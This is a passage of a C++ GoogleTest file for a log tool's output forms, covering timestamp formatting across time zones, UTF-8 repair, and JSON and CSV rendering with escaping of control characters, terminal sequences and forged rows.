// The output forms: JSON and JSON text sequences read back by a real JSON
// parser, CSV read back by Python's csv module, ISO timestamps across
// summer time, colours and the colour decision, the summary's text.
#include <algorithm>
#include <cstdio>
#include <ctime>
#include <fstream>
#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest.h>
#include <simdjson.h>

#include "orvoLogFormatMsg.h"
#include "output_forms.h"
#include "test_support.h"
#include "text.h"
#include "time_cases.h"

namespace {

using orvolog::test::utcMs;
using orvolog::test::zoneNamed;
using namespace orvolog::tool;
using orvolog::test::TempDir;

// A converter from ISO 8859-1, the code page of a native text in these
// tests where the hook is used: each byte is the code point of its value.
std::string latin1ToUtf8(std::string_view native) {
    std::string utf8;
    for (char c : native) {
        const auto byte = static_cast<unsigned char>(c);
        // ASCII bytes mean the same in both encodings and are copied as they are.
        if (byte < 0x80) {
            utf8 += c;
        } else {
            // Bytes from 0x80 to 0xFF need exactly two UTF-8 bytes: the top two bits go into the
            // lead byte, the low six into the continuation byte. 0xFC gives 0xC0 | 3 = 0xC3 and
            // 0x80 | 0x3C = 0xBC. The shift binds tighter than the or, so no parentheses are
            // needed.
            utf8 += static_cast<char>(0xC0 | byte >> 6);
            utf8 += static_cast<char>(0x80 | (byte & 0x3F));
        }
    }
    return utf8;
}

// ---- Choices and times ------------------------------------------------------

TEST(OutputChoicesTest, NamesAndRefusals) {
    // Each variable starts at a value other than the one first parsed into it, so a parser that
    // returns true without storing its result fails the test.
    OutputForm form = OutputForm::Line;
    TimeFormat time = TimeFormat::Legacy;
    ColorMode color = ColorMode::Auto;
    std::string error;
    EXPECT_TRUE(parseOutputForm("json-seq", &form, &error));
    EXPECT_EQ(form, OutputForm::JsonSeq);
    EXPECT_TRUE(parseOutputForm("csv", &form, &error));
    EXPECT_EQ(form, OutputForm::Csv);
    EXPECT_TRUE(parseTimeFormat("iso-utc", &time, &error));
    EXPECT_EQ(time, TimeFormat::IsoUtc);
    EXPECT_TRUE(parseColorMode("never", &color, &error));
    EXPECT_EQ(color, ColorMode::Never);

    // A refused name returns false and leaves the target alone: form still holds Csv from the last
    // success. The error quotes the name as given and lists the accepted ones in a fixed order.
    EXPECT_FALSE(parseOutputForm("xml", &form, &error));
    EXPECT_EQ(form, OutputForm::Csv);
    EXPECT_EQ(error, "\"xml\" is not one of line, json, json-seq, csv");
    // Names are matched with their case, so "ISO" is refused although "iso" is accepted.
    EXPECT_FALSE(parseTimeFormat("ISO", &time, &error));
    EXPECT_EQ(error, "\"ISO\" is not one of legacy, iso, iso-utc, epoch");
    EXPECT_FALSE(parseColorMode("yes", &color, &error));
    EXPECT_EQ(error, "\"yes\" is not one of auto, always, never");
}

TEST(OutputTimeTest, IsoTimesCarryTheOffsetInForce) {
    const struct {
        const char *zone;
        const char *utc;
        int ms;
        const char *iso;
    } cases[] = {
        {"Europe/Berlin", "2026-12-21T21:40:00", 0, "2026-12-21T22:40:00.000+01:00"},
        {"Europe/Berlin", "2026-07-16T12:00:00", 5, "2026-07-16T14:00:00.005+02:00"},
        {"Europe/Berlin", "2026-03-29T00:59:59", 999, "2026-03-29T01:59:59.999+01:00"},
        {"Europe/Berlin", "2026-03-29T01:00:00", 0, "2026-03-29T03:00:00.000+02:00"},
        {"Europe/Berlin", "2026-10-25T00:30:00", 0, "2026-10-25T02:30:00.000+02:00"},
        {"Europe/Berlin", "2026-10-25T01:30:00", 0, "2026-10-25T02:30:00.000+01:00"},
        {"America/Los_Angeles", "2026-11-01T09:00:00", 0, "2026-11-01T01:00:00.000-08:00"},
        {"Australia/Lord_Howe", "2026-07-01T00:00:00", 0, "2026-07-01T10:30:00.000+10:30"},
        {"UTC+05:30", "2026-12-21T21:40:00", 0, "2026-12-22T03:10:00.000+05:30"},
        {"UTC", "1969-12-31T23:59:59", 999, "1969-12-31T23:59:59.999+00:00"},
        {"Europe/Paris", "1900-01-01T00:00:00", 0, "1900-01-01T00:09:21.000+00:09:21"},
    };
    for (const auto &c : cases) {
        const int64_t ms = utcMs(c.utc, c.ms);
        EXPECT_EQ(isoTime(ms, zoneNamed(c.zone)), c.iso) << c.zone << " " << c.utc;
        EXPECT_EQ(formattedTime(TimeFormat::Iso, ms, zoneNamed(c.zone)), c.iso);
    }
    const Zone berlin = zoneNamed("Europe/Berlin");
    const int64_t ms = utcMs("2026-07-16T12:00:00", 42);
    EXPECT_EQ(formattedTime(TimeFormat::IsoUtc, ms, berlin), "2026-07-16T12:00:00.042Z");
    EXPECT_EQ(formattedTime(TimeFormat::Epoch, ms, berlin), "1784203200042");
    EXPECT_EQ(formattedTime(TimeFormat::Epoch, -1, berlin), "-1");
    EXPECT_EQ(formattedTime(TimeFormat::Legacy, ms, berlin), "");
    EXPECT_EQ(isoTimeUtc(-1), "1969-12-31T23:59:59.999Z");
}

// An instant whose year in the zone shown is outside 1 to 9999 shows as the
// library shows its date then, "@" and the seconds since the epoch rounded
// down, in every zone kind; epoch milliseconds stay as they are. The ends
// of the 64-bit range overflow nothing on the way (the sanitizer run checks
// that).
TEST(OutputTimeTest, YearsOutsideOneTo9999ShowAsSecondsSinceTheEpoch) {
    using orvolog::test::kYear10000Ms;
    using orvolog::test::kYear1Ms;
    for (const orvolog::test::CalendarEnd &end : orvolog::test::kCalendarEnds) {
        EXPECT_EQ(isoTimeUtc(end.ms), end.isoUtc) << end.ms;
        EXPECT_EQ(formattedTime(TimeFormat::IsoUtc, end.ms, Zone::local()), end.isoUtc) << end.ms;
        EXPECT_EQ(formattedTime(TimeFormat::Epoch, end.ms, Zone::local()), std::to_string(end.ms));
    }
    const struct {
        const char *zone;  // null: local time under TZ=EST5 (five hours behind UTC)
        int64_t ms;
        const char *iso;
    } cases[] = {
        {"UTC", INT64_MAX, "@9223372036854775"},
        {"UTC", INT64_MIN, "@-9223372036854776"},
        {"UTC", kYear10000Ms, "@253402300800"},
        {"UTC", kYear10000Ms - 1, "9999-12-31T23:59:59.999+00:00"},
        {"UTC", kYear1Ms, "0001-01-01T00:00:00.000+00:00"},
        {"UTC", kYear1Ms - 1, "@-62135596801"},
        // The year in the zone counts: an offset moves an instant out of the range or into it.
        {"UTC+05:30", INT64_MAX, "@9223372036854775"},
        {"UTC+05:30", INT64_MIN, "@-9223372036854776"},
        {"UTC+05:30", kYear10000Ms - 1, "@253402300799"},
        {"UTC+05:30", kYear1Ms - 1, "0001-01-01T05:29:59.999+05:30"},
        {"UTC-12", INT64_MAX, "@9223372036854775"},
        {"UTC-12", INT64_MIN, "@-9223372036854776"},
        {"UTC-12", kYear10000Ms, "9999-12-31T12:00:00.000-12:00"},
        {"UTC-12", kYear1Ms, "@-62135596800"},
        // Berlin: Central European Time in 9999, local mean time (+00:53:28) in year 1.
        {"Europe/Berlin", INT64_MAX, "@9223372036854775"},
        {"Europe/Berlin", INT64_MIN, "@-9223372036854776"},
        {"Europe/Berlin", kYear10000Ms - 1, "@253402300799"},
        {"Europe/Berlin", kYear10000Ms - 3600001, "9999-12-31T23:59:59.999+01:00"},
        {"Europe/Berlin", kYear1Ms - 1, "0001-01-01T00:53:27.999+00:53:28"},
        {nullptr, INT64_MAX, "@9223372036854775"},
        {nullptr, INT64_MIN, "@-9223372036854776"},
        {nullptr, kYear1Ms - 1, "@-62135596801"},
#if !defined(_WIN32)  // Windows' C library gives no local time outside 1970 to 3000
        {nullptr, kYear10000Ms, "9999-12-31T19:00:00.000-05:00"},
        {nullptr, kYear1Ms, "@-62135596800"},
        {nullptr, kYear1Ms + 18000000, "0001-01-01T00:00:00.000-05:00"},
#endif
    };
    const orvolog::test::ScopedTz tz("EST5");
    for (const auto &c : cases) {
        const Zone zone = c.zone != nullptr ? zoneNamed(c.zone) : Zone::local();
        const char *name = c.zone != nullptr ? c.zone : "local";
        EXPECT_EQ(isoTime(c.ms, zone), c.iso) << name << " " << c.ms;
        EXPECT_EQ(formattedTime(TimeFormat::Iso, c.ms, zone), c.iso) << name << " " << c.ms;
    }
}

// The C library's local time under TZ naming a zone of the time zone
// database is POSIX's; Windows' C library knows no such names.
#if !defined(_WIN32)
TEST(OutputTimeTest, LocalTimeFollowsTheCLibrary) {
    const orvolog::test::ScopedTz tz("America/Los_Angeles");
    const std::string summer = isoTime(utcMs("2026-07-16T12:00:00"), Zone::local());
    const std::string winter = isoTime(utcMs("2026-12-21T21:40:00"), Zone::local());
    EXPECT_EQ(summer, "2026-07-16T05:00:00.000-07:00");
    EXPECT_EQ(winter, "2026-12-21T13:40:00.000-08:00");
}

// ---- Valid UTF-8 ------------------------------------------------------------
#endif

// One replacement character stands for each longest run of bytes that could begin a character.
// After 0xED only 0x80 to 0x9F may follow, so ED A0 80 breaks at once and gives three, while F0 9F
// 98 is a good beginning that lacks its end and gives one.
TEST(OutputTextTest, IllFormedUtf8BecomesReplacementCharacters) {
    const std::string fffd = "\xEF\xBF\xBD";
    const struct {
        // These are std::string and not char pointers so that the row with a NUL keeps its six
        // bytes. Literals such as "\x9F" "e" are split because a hex escape takes in every hex
        // digit that follows it.
        std::string text, valid;
    } cases[] = {
        {"plain", "plain"},
        {"Gr\xC3\xBC\xC3\x9F" "e \xF0\x9F\x98\x80", "Gr\xC3\xBC\xC3\x9F" "e \xF0\x9F\x98\x80"},
        {"a\xFF" "b", "a" + fffd + "b"},
        {"\xC0\xAF", fffd + fffd},                        // overlong
        {"\xED\xA0\x80", fffd + fffd + fffd},             // a surrogate
        {"\xF0\x9F\x98", fffd},                           // cut short: one part
        {"\xF4\x90\x80\x80", fffd + fffd + fffd + fffd},  // above U+10FFFF
        {"\xE2\x82" "x", fffd + "x"},
        {std::string("nul\0in", 6), std::string("nul\0in", 6)},
    };
    for (const auto &c : cases) EXPECT_EQ(validUtf8(c.text), c.valid) << c.text;
}

// ---- JSON -------------------------------------------------------------------

// What the form appends for the record.
std::string rendered(JsonForm &form, const OutputRecord &record) {
    std::string out;
    form.render(record, &out);
    return out;
}

// What the form appends for the cells.
std::string rendered(CsvForm &form, const std::vector<std::string_view> &cells) {
    std::string out;
    form.render(cells, &out);
    return out;
}

// The record's output parsed back; the test fails when it is not one valid
// JSON text with the expected framing.
class JsonOutputTest : public ::testing::Test {
protected:
    // Strips the framing, checks the raw bytes, then parses. The returned object refers to memory
    // of parser_, so it is good until the next call of this method; finish with one record before
    // parsing another. The local text may go, since the DOM keeps its own copy of the strings.
    simdjson::dom::object parsed(const std::string &output, bool sequence) {
        EXPECT_FALSE(output.empty());
        EXPECT_EQ(output.back(), '\n');
        std::string text = output.substr(0, output.size() - 1);
        if (sequence) {
            // A JSON text sequence starts each text with the record separator 0x1E. It has to be
            // removed before the loop below, which would count it as a raw control character, and
            // before the parser, which does not accept it.
            EXPECT_EQ(text.front(), '\x1e');
            text.erase(0, 1);
        }
        // The loop variable is unsigned because the bytes of non-ASCII characters would be
        // negative in a signed char and fail the comparison.
        for (unsigned char c : text) EXPECT_GE(c, 0x20) << "a raw control character in " << output;
        // JSON itself allows a raw DEL and raw C1 controls, so the parser would not complain about
        // them; this check and the next hold the output to the stricter rule that they are
        // escaped.
        EXPECT_EQ(text.find('\x7f'), std::string::npos);
        // In UTF-8 the C1 controls U+0080 to U+009F are 0xC2 followed by 0x80 to 0x9F. The same
        // lead byte with 0xA0 or more is an ordinary character, as C2 A4 is, and may stay raw.
        for (size_t at = text.find('\xC2'); at != std::string::npos; at = text.find('\xC2', at + 1))
            EXPECT_FALSE(static_cast<unsigned char>(text[at + 1]) <= 0x9F) << "a raw C1 control in " << output;
        simdjson::dom::object object;
        // A parse error travels through get() into fault, and so does a valid text whose top level
        // is not an object.
        const auto fault = parser_.parse(text).get(object);
        EXPECT_EQ(fault, simdjson::SUCCESS) << simdjson::error_message(fault) << " in " << output;
        return object;
    }

    // Returns a copy, because the view points into the parser's memory and would not survive the
    // next parse.
    static std::string text(simdjson::dom::object object, const char *name) {
        std::string_view value;
        EXPECT_EQ(object[name].get(value), simdjson::SUCCESS) << name;
        return std::string(value);
    }
    // False for a missing member as well as for one with a value, so a true result proves that the
    // member was written as null.
    static bool isNull(simdjson::dom::object object, const char *name) {
        simdjson::dom::element value;
        return object[name].get(value) == simdjson::SUCCESS && value.is_null();
    }

    // The members of a record as the records stage parsed them, until the
    // next record.
    const simdjson::dom::object *members(const std::string &record) {
        const auto fault = input_.parse(record).get(members_);
        EXPECT_EQ(fault, simdjson::SUCCESS) << simdjson::error_message(fault) << " in " << record;
        return &members_;
    }

    simdjson::dom::parser parser_, input_;
    simdjson::dom::object members_;
};

TEST_F(JsonOutputTest, RecordMembersComeFirstThenTheAddedOnes) {
    JsonForm form(zoneNamed("Europe/Berlin"), nullptr, false);
    RecordView view;
    view.time = utcMs("2026-12-21T21:40:00");
    view.type = 2;
    view.severity = 1;
    const std::string record =
        R"({"type":2,"time":1797889200000,"product":7,"severity":1,"text":"Disk \"C\" full\n",)"
        R"("extra":{"list":[1,-2.5,true,null,"x"],"big":18446744073709551615}})";
    OutputRecord output;
    output.members = members(record);
    output.view = &view;
    output.line = "21.12.26 22:40:00.000 [Application] 7 [Warning] Disk \"C\" full\\n";
    output.body = "Disk \"C\" full\n";
    output.typeLabel = "Application";
    output.severityLabel = "Warning";
    output.umi = "Q-7-42";
    const std::string json = rendered(form, output);
    const simdjson::dom::object object = parsed(json, false);

    std::vector<std::string> names;
    for (const simdjson::dom::key_value_pair member : object) names.emplace_back(member.key);
    EXPECT_EQ(names, (std::vector<std::string>{"type", "time", "product", "severity", "text", "extra", "line",
                                               "time_iso", "type_label", "severity_label", "umi", "body", "status"}));
    EXPECT_EQ(int64_t(object["type"]), 2);
    EXPECT_EQ(int64_t(object["time"]), 1797889200000);
    EXPECT_EQ(text(object, "text"), "Disk \"C\" full\n");
    simdjson::dom::element extra;
    ASSERT_EQ(object["extra"].get(extra), simdjson::SUCCESS);
    EXPECT_EQ(simdjson::to_string(extra), R"({"list":[1,-2.5,true,null,"x"],"big":18446744073709551615})");
    EXPECT_EQ(text(object, "line"), *output.line);
    EXPECT_EQ(text(object, "time_iso"), "2026-12-21T22:40:00.000+01:00");
    EXPECT_EQ(text(object, "type_label"), "Application");
    EXPECT_EQ(text(object, "severity_label"), "Warning");
    EXPECT_EQ(text(object, "umi"), "Q-7-42");
    EXPECT_EQ(text(object, "body"), "Disk \"C\" full\n");
    EXPECT_EQ(int64_t(object["status"]), 0);
}

// The record's members are copied from the text they were parsed from
// where that gives the bytes walking the parsed members writes, and walked
// where it would not: the output is the same either way, and the walk's
// numbers, escapes and names given once stand.
TEST_F(JsonOutputTest, MembersFromTheirTextAreThoseOfTheParsedMembers) {
    const std::string many = [] {
        std::string members;
        for (int i = 0; i < 20; ++i) members += ",\"m" + std::to_string(i % 18) + "\":" + std::to_string(i);
        return members;
    }();
    const std::string deep = std::string(40, '[') + "1" + std::string(40, ']');
    const struct {
        const char *what;
        std::string record;
        std::string members;  // as the output writes them; empty: not checked
    } cases[] = {
        {"spaces", " {\t\"type\" :\r 0 , \"a\" : [ 1 , { } , [ ] ] , \"o\" : { \"k\" : \"v\" } }\r ",
         R"("type":0,"a":[1,{},[]],"o":{"k":"v"})"},
        {"integers", R"({"type":0,"i":[0,-0,-7,9223372036854775807,-9223372036854775808,18446744073709551615]})",
         R"("type":0,"i":[0,0,-7,9223372036854775807,-9223372036854775808,18446744073709551615])"},
        {"fractions and exponents",
         R"({"type":0,"d":[1.0,1.50,-0.0,0e0,1e5,1E-2,1e+22,123456789.123456789,5e-324,1.7976931348623157e308,0.1]})",
         R"("type":0,"d":[1.0,1.5,-0.0,0.0,100000.0,0.01,1e+22,123456789.12345679,5e-324,1.7976931348623157e+308,0.1])"},
        {"fractions and exponents as the walk writes them",
         R"({"type":0,"d":[8.0,1284.5,-0.5,1e+22,5e-324,0.1,-0.0],"n":-12,"m":[-3,-1.5e-7,2.5],"z":-0})",
         R"("type":0,"d":[8.0,1284.5,-0.5,1e+22,5e-324,0.1,-0.0],"n":-12,"m":[-3,-1.5e-07,2.5],"z":0)"},
        {"literals", R"({"type":0,"l":[true,false,null]})", R"("type":0,"l":[true,false,null])"},
        {"escapes", R"({"type":0,"s":"a\"b\\c\/d\n\u00e9\ud83d\ude00\u0001","n\u00e9":1})",
         "\"type\":0,\"s\":\"a\\\"b\\\\c/d\\n\xC3\xA9\xF0\x9F\x98\x80\\u0001\",\"n\xC3\xA9\":1"},
        {"controls written raw", "{\"type\":0,\"s\":\"\xC2\x85\x7f\xE2\x80\xA8\xE2\x80\xA9\"}",
         R"("type":0,"s":"\u0085\u007f\u2028\u2029")"},
        {"near the escaped ones", "{\"type\":0,\"s\":\"\xC2\xA0\xE2\x80\xA7\xE2\x80\xAA\xE2\x82\xAC\",\"\xC2\xA9\":2}",
         "\"type\":0,\"s\":\"\xC2\xA0\xE2\x80\xA7\xE2\x80\xAA\xE2\x82\xAC\",\"\xC2\xA9\":2"},
        {"a name twice", R"({"type":0,"x":1,"o":{"y":1,"y":[2]},"x":3})", R"("type":0,"o":{"y":[2]},"x":3)"},
        {"a name twice, once escaped", R"({"type":0,"\u0078":1,"x":2})", R"("type":0,"x":2)"},
        {"added names", R"({"line":1,"type":0,"o":{"line":2,"body":3}})", R"("type":0,"o":{"line":2,"body":3})"},
        {"many names", "{\"type\":0" + many + "}", ""},
        {"deep nesting", "{\"type\":0,\"d\":" + deep + "}", "\"type\":0,\"d\":" + deep},
        {"nothing", "{}", ""},
        {"brackets, colons and quotes in strings", R"({"type":0,"s":"{[:,]}","t":" \"x\" ","u":"a:b"})",
         R"("type":0,"s":"{[:,]}","t":" \"x\" ","u":"a:b")"},
        {"names again in other objects", R"({"type":0,"o":{"type":1,"o":{"type":2}},"a":[{"k":1},{"k":2}],"k":3})",
         R"("type":0,"o":{"type":1,"o":{"type":2}},"a":[{"k":1},{"k":2}],"k":3)"},
        {"signs and letters", R"({"type":-1,"t":true,"f":false,"n":-10,"z":[-0],"e":1e2})", ""},
        {"long texts", "{\"type\":0,\"a\": \"" + std::string(40, 'x') + "\xC2\xA0\xC3\xAB\", \"b\" : \"" +
                           std::string(29, 'y') + "\xE2\x82\xAC\xC2\x85\"}",
         ""},
    };
    for (bool sequence : {false, true}) {
        JsonForm form(zoneNamed("UTC"), nullptr, sequence);
        for (const auto &c : cases) {
            RecordView view;
            OutputRecord output;
            output.view = &view;
            output.members = members(c.record);
            const std::string walked = rendered(form, output);
            // The text copied from each place a piece of it may begin at.
            for (size_t shift = 0; shift <= 16; ++shift) {
                const std::string text = std::string(shift, ' ') + c.record;
                output.membersText = text;
                EXPECT_EQ(rendered(form, output), walked) << c.what << ", after " << shift << " spaces";
            }
            parsed(walked, sequence);
            const size_t at = sequence ? 2 : 1;
            if (!c.members.empty()) {
                EXPECT_EQ(walked.substr(at, c.members.size() + 1), c.members + ",") << c.what << ": " << walked;
            }
        }
    }
}

// U+2028 and U+2029 end a line in JavaScript and in some viewers: JSON
// writes them as escapes.
TEST_F(JsonOutputTest, LineAndParagraphSeparatorsAreEscaped) {
    JsonForm form(Zone::local(), nullptr, false);
    const std::string record = "{\"type\":0,\"who\":\"p\xE2\x80\xA8q\xE2\x80\xA9r\"}";
    RecordView view;
    OutputRecord output;
    output.members = members(record);
    output.view = &view;
    output.line = "a\xE2\x80\xA8" "b\xE2\x80\xA9" "c";
    const std::string json = rendered(form, output);
    EXPECT_NE(json.find(R"("who":"p\u2028q\u2029r")"), std::string::npos) << json;
    EXPECT_NE(json.find(R"("line":"a\u2028b\u2029c")"), std::string::npos) << json;
    EXPECT_EQ(json.find("\xE2\x80"), std::string::npos) << json;
}

TEST_F(JsonOutputTest, ControlsAndBadBytesComeBackAsTheirCharacters) {
    const std::string fffd = "\xEF\xBF\xBD";
    const struct {
        const char *what;
        std::string body, expected;
    } cases[] = {
        {"C0 controls", std::string("a\nb\rc\td\x1b[31me\x01\0f", 16), std::string("a\nb\rc\td\x1b[31me\x01\0f", 16)},
        {"DEL and C1", "x\x7fy\xC2\x9B" "z\xC2\x85", "x\x7fy\xC2\x9B" "z\xC2\x85"},
        {"line separators", "p\xE2\x80\xA8q\xE2\x80\xA9r", "p\xE2\x80\xA8q\xE2\x80\xA9r"},
        {"quotes and backslashes", "\"\\\\\"", "\"\\\\\""},
        {"bad UTF-8", "bad \xFF\xFE \xC3 end \xED\xA0\x80", "bad " + fffd + fffd + " " + fffd + " end " + fffd + fffd + fffd},
    };
    for (bool sequence : {false, true}) {
        JsonForm form(Zone::local(), nullptr, sequence);
        for (const auto &c : cases) {
            // The record's own members pass through the same escaping.
            const std::string record = R"({"type":0,"who":")" + std::string(c.what) + R"(\u001b\u009b"})";
            RecordView view;
            OutputRecord output;
            output.members = members(record);
            output.view = &view;
            output.line = c.body;
            output.body = c.body;
            output.typeLabel = c.body;
            const simdjson::dom::object object = parsed(rendered(form, output), sequence);
            EXPECT_EQ(text(object, "line"), c.expected) << c.what;
            EXPECT_EQ(text(object, "body"), c.expected) << c.what;
            EXPECT_EQ(text(object, "type_label"), c.expected) << c.what;
            EXPECT_EQ(text(object, "who"), std::string(c.what) + "\x1b\xC2\x9B") << c.what;
        }
    }
}

// A body that is the line's end (cut from it, or from the line a timestamp
// stands before) is written from the line's escaped text, and must come out
// as the body escaped alone would, wherever the line's escapes, ill-formed
// bytes or a character cut in two fall.
TEST_F(JsonOutputTest, ABodyCutFromTheLineIsWrittenAsAlone) {
    // What the form writes of a text given as the line alone.
    const auto asLine = [](std::string_view text) {
        JsonForm alone(zoneNamed("UTC"), nullptr, false);
        OutputRecord output;
        output.line = text;
        std::string json;
        alone.render(output, &json);
        const std::string_view head = R"({"line":)";
        return json.substr(head.size(), json.find(R"(,"time_iso":)") - head.size());
    };
    const std::string escapes = "12:00 [w\"] a\"b\\c\x01\x7f \xC2\x85 \xE2\x80\xA8 Zo\xC3\xAB \xF0\x9F\x98\x80";
    const struct {
        const char *what;
        std::string line;
        std::optional<size_t> from;  // the body as line.substr(from)
        std::string copy;            // else this text of its own
    } cases[] = {
        {"escapes before and in the body", escapes, 7, ""},
        {"the body is the whole line", escapes, 0, ""},
        {"an empty body at the end", escapes, escapes.size(), ""},
        {"the line's end in a text of its own", "2026-12-21T22:40:00.000+01:00 [w] a\"\xC2\x9B", std::nullopt, "a\"\xC2\x9B"},
        {"a body cut inside a character", "x \xC2\x85y", 3, ""},
        {"a copy that begins inside a character", "x \xE2\x80\xA8y", std::nullopt, "\x80\xA8y"},
        {"ill-formed bytes before the body", "\xFF\xC3 [w] body", 7, ""},
        {"ill-formed bytes in the body", "[w] bo\xED\xA0\x80" "dy\xC3", 4, ""},
        {"a body that is not the line's end", "[w] body", std::nullopt, "other"},
        {"a body longer than the line", "[w]", std::nullopt, "[w] and more"},
    };
    JsonForm form(zoneNamed("UTC"), nullptr, false);
    for (const auto &c : cases) {
        OutputRecord output;
        output.line = c.line;
        output.body = c.from ? std::string_view(c.line).substr(*c.from) : std::string_view(c.copy);
        const std::string expected = R"({"line":)" + asLine(c.line) +
                                     R"(,"time_iso":null,"type_label":null,"severity_label":null,"umi":null,"body":)" +
                                     asLine(*output.body) + R"(,"status":0})" "\n";
        const std::string json = rendered(form, output);
        EXPECT_EQ(json, expected) << c.what;
        parsed(json, false);
    }
}

// The form keeps what it made of the last day's date and offset and of each
// label: from record to record, back and forth across midnight, a change of
// offset and the ends of the calendar, each record shows its own.
TEST_F(JsonOutputTest, TimesAndLabelsKeptFromRecordToRecordStayEachRecordsOwn) {
    using orvolog::test::kYear10000Ms;
    const int64_t times[] = {
        utcMs("2026-03-28T22:59:59", 999), utcMs("2026-03-28T23:00:00"), utcMs("2026-03-28T22:59:59", 999),
        utcMs("2026-03-29T00:59:59", 999), utcMs("2026-03-29T01:00:00"), utcMs("2026-03-29T21:59:59", 999),
        utcMs("2026-03-29T22:00:00"),      utcMs("2026-10-25T00:30:00"), utcMs("2026-10-25T01:30:00"),
        utcMs("2026-10-25T00:30:00", 1),   kYear10000Ms,                 kYear10000Ms - 1,
        utcMs("1890-01-01T12:00:00"),      utcMs("1890-01-01T12:00:00", 7), -1, 0,
    };
    const std::optional<std::string> labels[] = {"Warning", "Sch\xE4" "dlich", std::nullopt, "Warning", "x\"\x01"};
    const Zone berlin = zoneNamed("Europe/Berlin");
    JsonForm form(berlin, nullptr, false);
    size_t index = 0;
    for (const int64_t ms : times) {
        RecordView view;
        view.time = ms;
        OutputRecord output;
        output.view = &view;
        const std::optional<std::string> &type = labels[index % std::size(labels)];
        const std::optional<std::string> &severity = labels[(index + 2) % std::size(labels)];
        ++index;
        if (type) output.typeLabel = *type;
        if (severity) output.severityLabel = *severity;
        const simdjson::dom::object object = parsed(rendered(form, output), false);
        EXPECT_EQ(text(object, "time_iso"), isoTime(ms, berlin)) << ms;
        for (const auto &[name, label] : {std::pair("type_label", type), std::pair("severity_label", severity)}) {
            if (!label)
                EXPECT_TRUE(isNull(object, name)) << name << " " << ms;
            else
                EXPECT_EQ(text(object, name), validUtf8(*label)) << name << " " << ms;
        }
    }
}

TEST_F(JsonOutputTest, NativeTextsGoThroughTheConverterAndTheRecordDoesNot) {
    JsonForm form(zoneNamed("UTC"), latin1ToUtf8, false);
    RecordView view;
    const std::string record = R"({"type":2,"text":"Gr\u00fc\u00dfe","audit_who":"J\u00f6rg"})";
    OutputRecord output;
    output.members = members(record);
    output.view = &view;
    output.line = "[Anwendung] Gr\xFC\xDF" "e";
    output.body = "Gr\xFC\xDF" "e";
    output.severityLabel = "Sch\xE4" "dlich";
    const simdjson::dom::object object = parsed(rendered(form, output), false);
    EXPECT_EQ(text(object, "text"), "Gr\xC3\xBC\xC3\x9F" "e");
    EXPECT_EQ(text(object, "audit_who"), "J\xC3\xB6rg");
    EXPECT_EQ(text(object, "line"), "[Anwendung] Gr\xC3\xBC\xC3\x9F" "e");
    EXPECT_EQ(text(object, "body"), "Gr\xC3\xBC\xC3\x9F" "e");
    EXPECT_EQ(text(object, "severity_label"), "Sch\xC3\xA4" "dlich");
}

TEST_F(JsonOutputTest, FailedRecordsHaveNullsAndTheirStatusAndNoNameTwice) {
    JsonForm form(zoneNamed("UTC"), nullptr, true);
    RecordView view;  // no time
    view.type = 5;
    const std::string record = R"({"type":5,"line":"forged","status":"fine","umi":1,"body":2,"time_iso":3})";
    OutputRecord output;
    output.members = members(record);
    output.view = &view;
    output.status = ORVOLOG_E_CATALOG;
    const simdjson::dom::object object = parsed(rendered(form, output), true);
    std::vector<std::string> names;
    for (const simdjson::dom::key_value_pair member : object) names.emplace_back(member.key);
    EXPECT_EQ(names, (std::vector<std::string>{"type", "line", "time_iso", "type_label", "severity_label", "umi",
                                               "body", "status"}));
    for (const char *name : {"line", "time_iso", "type_label", "severity_label", "umi", "body"})
        EXPECT_TRUE(isNull(object, name)) << name;
    EXPECT_EQ(int64_t(object["status"]), ORVOLOG_E_CATALOG);
}

// ---- CSV --------------------------------------------------------------------

TEST(CsvOutputTest, FieldsAreQuotedAsRfc4180Says) {
    CsvForm escaped(nullptr, false), raw(nullptr, true);
    EXPECT_EQ(rendered(escaped, {"time", "severity", "text"}), "time,severity,text\r\n");
    const std::vector<std::string_view> cells = {"a", "b,c", "d\"e", "", "f\ng", "h\ri", " j ", "k\tl"};
    EXPECT_EQ(rendered(raw, cells), "a,\"b,c\",\"d\"\"e\",,\"f\ng\",\"h\ri\", j ,\"k\tl\"\r\n");
    EXPECT_EQ(rendered(escaped, cells), "a,\"b,c\",\"d\"\"e\",,f\\ng,h\\ri, j ,\"k\tl\"\r\n");
    EXPECT_EQ(rendered(escaped, {}), "\r\n");
}

// A cell shows a text as the line form shows it in a UTF-8 locale, so that
// neither a row nor a terminal can be forged; --raw keeps the bytes.
TEST(CsvOutputTest, CellsAreEscapedAsTheLineIs) {
    const std::string fffd = "\xEF\xBF\xBD";
    const struct {
        const char *what;
        std::string cell, escaped, raw;
    } cases[] = {
        {"newline", "ok\nforged,row", "\"ok\\nforged,row\"", "\"ok\nforged,row\""},
        {"carriage return", "a\rb", "a\\rb", "\"a\rb\""},
        {"terminal title and clear", "\x1b[2J\x1b]0;x\x07 hi", "\\x1B[2J\\x1B]0;x\\x07 hi", "\x1b[2J\x1b]0;x\x07 hi"},
        {"DEL and C1", "x\x7fy\xc2\x9bz", "x\\x7Fy\\u009Bz", "x\x7fy\xc2\x9bz"},
        {"reordering", "a\u202Eb\u2066c\u2069", "a\\u202Eb\\u2066c\\u2069", "a\u202Eb\u2066c\u2069"},
        {"separators and byte-order mark", "\uFEFFa\u2028b\u2029", "\\uFEFFa\\u2028b\\u2029", "\uFEFFa\u2028b\u2029"},
        {"tab stays, quoted", "a\tb", "\"a\tb\"", "\"a\tb\""},
        {"letters stay", "Zo\u00EB \U0001F600", "Zo\u00EB \U0001F600", "Zo\u00EB \U0001F600"},
        {"bytes that are no character", "a\xff\xc3", "a\\xFF\\xC3", "a" + fffd + fffd},
    };
    CsvForm escaped(nullptr, false), raw(nullptr, true);
    for (const auto &c : cases) {
        EXPECT_EQ(rendered(escaped, {c.cell}), c.escaped + "\r\n") << c.what;
        EXPECT_EQ(rendered(raw, {c.cell}), c.raw + "\r\n") << c.what << " (raw)";
    }
}

// A byte that quotes or escapes a cell counts wherever it stands: in a
// short cell, in the sixteen-byte pieces a long one is looked at in, and in
// a last piece shorter than those.
TEST(CsvOutputTest, EveryPlaceOfACellIsLookedAt) {
    const struct {
        std::string byte, escaped;
        bool quoted;
    } cases[] = {
        {",", ",", true}, {"\"", "\"\"", true}, {"\t", "\t", true}, {"\n", "\\n", false},
        {"\x01", "\\x01", false}, {"\x7f", "\\x7F", false}, {"\xc3\xa9", "\xc3\xa9", false}, {"\xff", "\\xFF", false},
    };
    CsvForm escaped(nullptr, false);
    for (const auto &c : cases) {
